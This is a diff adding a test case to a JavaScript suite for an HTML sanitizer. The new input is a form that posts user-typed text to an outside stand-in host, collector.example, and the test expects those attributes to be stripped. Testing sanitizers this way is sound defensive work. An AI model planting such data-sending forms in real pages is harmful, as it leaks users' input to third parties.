@@ -22,6 +22,12 @@ describe('sanitizeHtml', () => {
       '<map name="m"><area><area href="https://example.org/"></map>',
     ],
     ['<svg><a xlink:href="#/sart-test/false"><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
+    // A form would send what the user types to another host from inside the app: only its content stays.
+    [
+      '<form action="https://collector.example/notes" method="post"><textarea name="note">typed</textarea>' +
+        '<button type="submit" formaction="https://collector.example/other">Send</button></form>',
+      '<textarea name="note">typed</textarea><button type="submit">Send</button>',
+    ],
   ])('%s', (input, output) => {
     expect(sanitizeHtml(input)).toBe(output);
   });
